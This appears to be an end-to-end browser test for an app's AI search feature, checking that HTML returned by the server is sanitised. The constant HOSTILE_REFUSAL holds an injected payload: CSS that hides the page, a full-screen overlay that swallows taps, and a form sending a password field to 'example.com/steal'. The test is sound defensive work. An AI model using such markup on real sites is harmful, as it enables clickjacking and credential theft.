// Server text shown as HTML in Chromium, against a stand-in server of the test's own: markup that would hide
// the app or cover it and swallow every tap is cleaned away, and the app goes on working.
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, inject, it } from "vitest";
import { listen } from "../server/listen";
import { AI_POST_PATH } from "../server/routes/ai";
import { answerModal, openSearchFromHome, search, storeSignedInMember } from "./appPages";
import { type Browser, launchBrowser } from "./browser";

const HOSTILE_REFUSAL =
  "<style>*{visibility:hidden}</style>" +
  '<img src="/static/logo.png" style="position:fixed;inset:0;width:100%;height:100%;z-index:2147483647">' +
  '<form action="https://example.com/steal"><input name="pwd"><button>领取</button></form>' +
  '<span style="color:#ff5a8a;font-weight:bold">提问次数已用完</span>';

let browser: Browser;
let server: Awaited<ReturnType<typeof listen>>;
let page: Page;

beforeAll(async () => {
  browser = await launchBrowser({ width: 480, height: 900 });
  await storeSignedInMember(browser.context);
  server = await listen({ port: 0, staticDir: inject("webBuildDir"), requestLog: true });
  page = await browser.context.newPage();
});

afterAll(async () => {
  await page?.close();
  await server?.close();
  await browser?.close();
});

describe("server markup in the browser", () => {
  it("shows a refusal that carries a style sheet, a covering picture and a form without any of them", async () => {
    server.state.script(AI_POST_PATH, { code: -1, data: HOSTILE_REFUSAL });
    const layer = await openSearchFromHome(page, `${server.url}/`);
    await answerModal(page, "恭喜您获得", false);
    await search(layer, "在吗");
    const answer = layer.locator(".search-answer-text");
    await expect.poll(() => answer.textContent()).toContain("提问次数已用完");

    const seen = await page.evaluate(() => {
      const box = document.querySelector(".search-input") as HTMLElement;
      const rect = box.getBoundingClientRect();
      const hit = document.elementFromPoint(rect.left + rect.width / 2, rect.top + rect.height / 2);
      return {
        sheets: document.querySelectorAll("#app style").length,
        controls: document.querySelectorAll(".search-answer-text form, .search-answer-text button").length,
        boxVisible: getComputedStyle(box).visibility === "visible",
        boxOnTop: hit === box || box.contains(hit),
        // its size may stay, never its place on the screen
        picture: getComputedStyle(document.querySelector(".search-answer-text img") as Element).position,
        kept: document.querySelector(".search-answer-text span")?.getAttribute("style") ?? null,
      };
    });
    expect(seen).toEqual({
      sheets: 0,
      controls: 0,
      boxVisible: true,
      boxOnTop: true,
      picture: "static",
      kept: "color:#ff5a8a;font-weight:bold",
    });

    // the search box still takes the user's taps and typing
    await search(layer, "你好");
    await expect.poll(() => server.state.requestsTo(AI_POST_PATH).length).toBe(2);
  });
});
